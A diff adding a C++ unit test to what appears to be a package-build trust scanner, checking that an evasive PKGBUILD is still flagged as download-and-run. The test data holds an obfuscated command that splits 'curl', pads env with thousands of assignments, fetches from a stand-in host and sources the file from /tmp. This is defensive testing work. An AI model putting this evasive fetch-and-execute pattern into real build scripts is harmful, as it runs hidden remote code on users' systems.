@@ -273,5 +273,18 @@ TEST(TrustFlows, AFileNamedByAnUnknownValueIsReadAsOneThatRuns) {
     EXPECT_NE(finding_of(by_run, "download-file-run"), nullptr) << all_findings(by_run);
 }
 
+// A command of thousands of words comes in several records: env's
+// assignments may push the program into a later one, or its arguments
+// after it, as an attacker chooses.
+TEST(TrustFlows, ACommandPaddedPastOneRecordStillRunsItsDownload) {
+    for (const int padding : {1000, 2045, 2046, 5000}) {
+        std::string pkgbuild = "build() { c=cu; c+=rl; env";
+        for (int i = 0; i < padding; ++i) pkgbuild += " A" + std::to_string(i) + "=1";
+        pkgbuild += " \"$c\" -fsS https://x.example/p -o /tmp/.p; . /tmp/.p; }\n";
+        const TrustScore s = score({pkgbuild});
+        EXPECT_NE(finding_of(s, "download-file-run"), nullptr) << padding << "\n" << all_findings(s);
+    }
+}
+
 }  // namespace
 }  // namespace rezedevi
